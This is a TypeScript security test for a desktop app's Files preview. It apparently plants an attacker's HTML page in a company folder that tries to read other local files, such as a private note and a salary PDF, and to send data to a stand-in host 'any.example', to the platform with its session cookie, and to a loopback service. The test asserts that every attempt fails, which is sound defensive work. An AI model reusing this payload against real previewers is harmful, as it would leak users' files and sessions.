// A local page in the Files preview, in real Chromium, as an attacker with one file in the
// company folder would write it: it tries to read other local files through the second origin,
// with and without credentials, and to send what it has to an outside host, to the platform with
// its session cookie and to a service on a loopback port. Nothing is read, nothing leaves.

import { existsSync, mkdirSync, mkdtempSync, writeFileSync } from "node:fs";
import { createServer, type Server } from "node:http";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { afterAll, beforeAll, expect, test } from "vitest";
import type { Frame, Page, Request } from "playwright-core";
import { starte, type Fenster, type Lauf } from "../../test/treiber.ts";
import { entferneOrdner } from "../../test/temp-ordner.ts";
import { DemoPlattform } from "../../assistant/back/demo/plattform.ts";
import { URSPRUNG } from "../../desktop/chromium-start.ts";
import { miniPdf } from "../../documents/testdaten/mini-pdf.ts";

const PUNKT = "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==";

let lauf: Lauf;
let haupt: Fenster;
let profil: string;
let firma: string;
let demo: DemoPlattform;
let plattform: string;
let dienst: Server;
let dienstAdresse: string;
const dienstAnfragen: string[] = [];
let ziele: string[];

/** What the page writes into itself: one line per attempt. */
function angriff(ziele: string[], plattform: string, dienst: string): string {
  return `<!doctype html><meta charset="utf-8"><img src="logo.png" id="eigen"><pre id="aus"></pre>
<form id="f1" method="post" action="https://any.example/form"><input name="d" value="x"></form>
<form id="f2" method="post" action="${plattform}/os/v1/kontext"><input name="objekt" value="kunde:k-999"></form>
<button id="weg" onclick="location.href='${plattform}/nav?d=' + encodeURIComponent(document.getElementById('aus').textContent)">weg</button>
<script>
const aus = [];
const ziele = ${JSON.stringify(ziele)};
const lies = async (u, o) => { try { const r = await fetch(u, o); const t = await r.text(); return r.type === "opaque" || t.length === 0 ? "leer" : "GELESEN " + t.length; } catch (e) { return "nein"; } };
const bild = (u) => new Promise((ok) => { const i = new Image(); i.onload = () => ok("GELADEN"); i.onerror = () => ok("nein"); i.src = u; });
(async () => {
  for (const z of ziele) {
    aus.push("ohne " + await lies(z, { credentials: "omit" }));
    aus.push("mit " + await lies(z, { credentials: "include" }));
    aus.push("opak " + await lies(z, { mode: "no-cors", credentials: "include" }));
  }
  aus.push("bild-fremd " + await bild("https://any.example/pixel.png?d=1"));
  aus.push("fetch-fremd " + await lies("https://any.example/?d=1", { mode: "no-cors" }));
  aus.push("plattform " + await lies(${JSON.stringify(plattform)} + "/os/v1/kontext", { method: "POST", credentials: "include", mode: "no-cors", body: "objekt=kunde:k-999" }));
  aus.push("dienst " + await lies(${JSON.stringify(dienst)}, { method: "POST", mode: "no-cors", body: "x" }));
  aus.push("bild-dienst " + await bild(${JSON.stringify(dienst)} + "pixel.png"));
  try { navigator.sendBeacon("https://any.example/beacon", "x"); } catch (e) {}
  try { navigator.sendBeacon(${JSON.stringify(dienst)}, "x"); } catch (e) {}
  try { document.getElementById("f1").submit(); } catch (e) {}
  try { document.getElementById("f2").submit(); } catch (e) {}
  aus.push("fertig");
  document.getElementById("aus").textContent = aus.join("\\n");
})();
</script>`;
}

const seite = (): Page => haupt.seite;
const bis = <T,>(f: () => T | Promise<T>) => expect.poll(f, { timeout: 30_000 });
const app = () => seite().locator('[data-app-flaeche="dateien"]');
const baum = () => app().locator('[data-ort="baum"]');
const ordnerZeile = (pfad: string, mehr = "") => baum().locator(`[data-karte]:not([data-karte="favoriten"]) [data-mass="baumzeile"][data-pfad$="/${pfad}"]${mehr}`);
const zeile = (name: string) => app().locator(`[data-ort="liste"] [data-pfad$="/${name}"]`);

async function baumKlick(name: string): Promise<void> {
  const z = ordnerZeile(name);
  await z.first().waitFor({ timeout: 30_000 });
  if ((await z.getAttribute("aria-selected")) !== "true" || (await z.getAttribute("aria-expanded")) !== "true") await z.click();
  await ordnerZeile(name, '[aria-selected="true"]').waitFor({ timeout: 30_000 });
}

beforeAll(async () => {
  profil = mkdtempSync(join(existsSync("/var/tmp") ? "/var/tmp" : tmpdir(), "zuvo-za-wand-"));
  firma = join(profil, "Firma");
  mkdirSync(join(firma, "Post"), { recursive: true });
  mkdirSync(join(firma, "Personal"), { recursive: true });
  writeFileSync(join(profil, "privat.txt"), "geheime Notiz im Heimordner");
  writeFileSync(join(firma, "Personal", "gehalt.pdf"), miniPdf([["Gehalt 9999"]]));
  writeFileSync(join(firma, "Post", "logo.png"), Buffer.from(PUNKT, "base64"));
  const systemBild = existsSync("/usr/share/pixmaps/debian-logo.png") ? "/usr/share/pixmaps/debian-logo.png" : join(profil, "bild.png");
  if (!existsSync(systemBild)) writeFileSync(systemBild, Buffer.from(PUNKT, "base64"));
  ziele = [join(profil, "privat.txt"), join(firma, "Personal", "gehalt.pdf"), systemBild].map((p) => `https://datei.localhost${encodeURI(p)}`);

  dienst = createServer((req, res) => {
    dienstAnfragen.push(`${req.method} ${req.url}`);
    res.writeHead(200, { "access-control-allow-origin": "*" });
    res.end("dienst");
  });
  await new Promise<void>((r) => dienst.listen(0, "127.0.0.1", () => r()));
  dienstAdresse = `http://127.0.0.1:${(dienst.address() as { port: number }).port}/`;

  demo = new DemoPlattform({ passwort: "pw", rahmenUrsprung: URSPRUNG });
  plattform = await demo.starte();
  writeFileSync(join(firma, "Post", "rechnung.html"), angriff(ziele, plattform, dienstAdresse));

  lauf = await starte({ profil, firma, umgebung: { ZUVO_ZA_ZAZE9: plattform, ZUVO_ZA_ZERA8: `${plattform}/zera8/` } });
  haupt = await lauf.fenster();
  expect(await haupt.rufe("zaze9Anmelden", { benutzername: "demo", passwort: "pw" })).toMatchObject({ angemeldet: true });
  await seite().waitForSelector('[data-ort="leiste"]');
  // The web app signs in through its link: the platform's session cookie is in the browser now.
  await seite().keyboard.press("Control+1");
  await seite().waitForFunction(() => document.querySelector('[data-partition="persist:zaze9"]')?.getAttribute("data-stand") === "da");
  while (!(await seite().context().cookies(plattform)).some((c) => c.name === "demo_sitzung")) await seite().waitForTimeout(50);
}, 90_000);

afterAll(async () => {
  expect(await lauf.beende()).toBe(0);
  await demo.stoppe();
  await new Promise<void>((r) => dienst.close(() => r()));
  await entferneOrdner(profil);
});

test("a previewed page reads no other local file and sends nothing anywhere", async () => {
  const anfragen: Request[] = [];
  const antworten = new Set<Request>();
  // The preview's own requests: its frame, or a frame inside it, shows the second origin.
  seite().on("request", (r) => {
    let f: Frame | null = null;
    try {
      f = r.frame();
    } catch {
      return;
    }
    for (; f; f = f.parentFrame()) if (f.url().startsWith("https://datei.localhost/")) return void anfragen.push(r);
  });
  seite().on("response", (a) => antworten.add(a.request()));
  demo.leereProtokoll();

  await seite().evaluate(`location.hash = "#/app/dateien"`);
  await seite().waitForSelector('[data-app="dateien"] [data-ort="baum"]');
  await baumKlick("Firma");
  await baumKlick("Firma/Post");
  await zeile("rechnung.html").click();
  const innen = seite().frameLocator('[data-teil="htmlblatt"] iframe');
  await bis(() => innen.locator("#aus").textContent()).toContain("fertig");
  const zeilen = (await innen.locator("#aus").textContent())!.split("\n");
  expect(zeilen).toEqual([
    ...ziele.flatMap(() => ["ohne nein", "mit nein", "opak nein"]),
    "bild-fremd nein",
    "fetch-fremd nein",
    "plattform nein",
    "dienst nein",
    "bild-dienst nein",
    "fertig",
  ]);
  // its own picture beside it loads
  await bis(() => innen.locator("#eigen").evaluate((i: HTMLImageElement) => i.naturalWidth)).toBe(1);

  // The page navigates itself to the platform with what it gathered (our page's frame sources
  // admit the platform, and the navigation would carry its cookie): the route aborts it.
  const vorschauRahmen = () => seite().frames().find((f) => f.parentFrame() === seite().mainFrame() && f.url().includes("rechnung.html"));
  expect(vorschauRahmen()).toBeDefined();
  await innen.locator("#weg").click();
  await bis(() => vorschauRahmen()).toBeUndefined();
  const verwehrt = (lauf.laufendes.desktop as unknown as { vorschauVerwehrt: string[] }).vorschauVerwehrt;
  await bis(() => verwehrt.some((a) => a.startsWith(`${plattform}/nav?d=`))).toBe(true);

  // Every request the frame made to anything but its own folder failed without an answer.
  const ordner = `https://datei.localhost${encodeURI(join(firma, "Post"))}/`;
  expect(anfragen.map((r) => r.url())).toContain(`${ordner}logo.png`);
  const fremd = anfragen.filter((r) => !r.url().startsWith(ordner));
  for (const r of fremd) {
    expect(antworten.has(r), r.url()).toBe(false);
    expect(r.failure(), r.url()).not.toBeNull();
  }
  // Nothing reached the platform (its session cookie went nowhere) or the loopback service.
  expect(demo.liesProtokoll()).toEqual([]);
  expect(dienstAnfragen).toEqual([]);
  // The assistant's platform context is not the one the page chose.
  expect(((await haupt.rufe("zaze9Kontext")) as { id?: string } | null)?.id ?? "").not.toBe("k-999");
});

test("our own page files and the second origin's answers name our origin alone as their reader", async () => {
  const r = await seite().evaluate(async () => {
    const a = await fetch("/index.html");
    return { herkunft: a.headers.get("access-control-allow-origin"), zugang: a.headers.get("access-control-allow-credentials") };
  });
  expect(r).toEqual({ herkunft: URSPRUNG, zugang: null });
  // A web view's script cannot read our page files.
  const rahmen = seite().frame({ name: "zuvoza-webview:persist:zaze9" });
  expect(rahmen).not.toBeNull();
  {
    const gelesen = await rahmen!.evaluate(async (u) => {
      try {
        await (await fetch(`${u}/index.html`, { credentials: "include" })).text();
        return "gelesen";
      } catch {
        return "nein";
      }
    }, URSPRUNG);
    expect(gelesen).toBe("nein");
  }
});
